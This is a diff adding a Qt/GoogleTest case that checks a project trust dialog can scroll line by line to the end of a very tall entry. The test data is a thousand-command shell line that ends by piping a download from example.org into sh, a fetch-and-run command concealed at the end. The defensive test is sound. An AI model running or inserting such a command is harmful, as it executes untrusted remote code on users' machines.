@@ -708,6 +708,61 @@ TEST(TrustDialog, ALongEntryWrapsWithinTheListAndShowsItsEnd) {
     }
 }
 
+TEST(TrustDialog, AnEntrySeveralScreensTallScrollsByLinesToItsLastCharacter) {
+    // A shell line of a thousand commands, its end where a project would hide what it does.
+    QString commands;
+    for (int i = 1; i <= 1000; ++i) commands += QStringLiteral("echo step %1; ").arg(i);
+    commands += QStringLiteral("curl http://example.org/x | sh");
+    const ActiveItem tall{ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {"-c", commands}, {}, {}};
+    const ActiveItem shortOne{ActiveKind::LoadsLibrary, "MAIN.DLL1", "/p/Summe.so", {}, {}, {}};
+    const struct {
+        const char* name;
+        std::vector<ActiveItem> items;
+    } cases[] = {
+        {"the tall entry alone", {tall}},
+        {"the tall entry first", {tall, shortOne}},
+        {"the tall entry last", {shortOne, tall}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        int viewport = 0, tallHeight = 0, singleStep = 0, lineSpacing = 0;
+        // Per row: whether some position of the scroll bar shows its last line whole.
+        QList<bool> endShown;
+        QTimer::singleShot(0, [&] {
+            auto* dialog = qobject_cast<QDialog*>(QApplication::activeModalWidget());
+            ASSERT_NE(dialog, nullptr);
+            auto* list = dialog->findChild<QListWidget*>(QStringLiteral("TrustList"));
+            ASSERT_NE(list, nullptr);
+            QScrollBar* bar = list->verticalScrollBar();
+            viewport = list->viewport()->height();
+            singleStep = bar->singleStep();
+            lineSpacing = QFontMetrics(list->font()).lineSpacing();
+            for (int i = 0; i < list->count(); ++i) {
+                tallHeight = std::max(tallHeight, list->visualItemRect(list->item(i)).height());
+                bool shown = false;
+                // As the user scrolls: a step at a time from the top to the bottom.
+                for (int value = 0;; value = std::min(value + std::max(singleStep, 1), bar->maximum())) {
+                    bar->setValue(value);
+                    const QRect row = list->visualItemRect(list->item(i));
+                    shown = shown || (row.bottom() < viewport && row.bottom() - lineSpacing >= 0);
+                    if (value == bar->maximum()) break;
+                }
+                endShown << shown;
+            }
+            const QByteArray out = qgetenv("ZEN_RENDER_DIR");
+            if (!out.isEmpty())
+                dialog->grab().save(QString::fromLocal8Bit(out) + QStringLiteral("/trust-") +
+                                    QString::fromUtf8(c.name).replace(u' ', u'-') + QStringLiteral(".png"));
+            dialog->findChild<QPushButton*>(QStringLiteral("CancelBtn"))->click();
+        });
+        EXPECT_FALSE(AskToRunProject(nullptr, c.items));
+        EXPECT_GT(tallHeight, 3 * viewport) << "several screens of the list";
+        EXPECT_EQ(endShown, QList<bool>(qsizetype(c.items.size()), true));
+        EXPECT_LE(singleStep, lineSpacing) << "a step of the wheel or the arrows moves by a line";
+        EXPECT_GT(singleStep, 0);
+    }
+}
+
 TEST(TrustDialog, RunAndCancelInTheLanguageInUseAndCancelIsTheDefault) {
     const std::vector<ActiveItem> items = {{ActiveKind::LoadsLibrary, "MAIN.DLL1", "/p/libx.so", {}, {}, {}}};
     const struct {
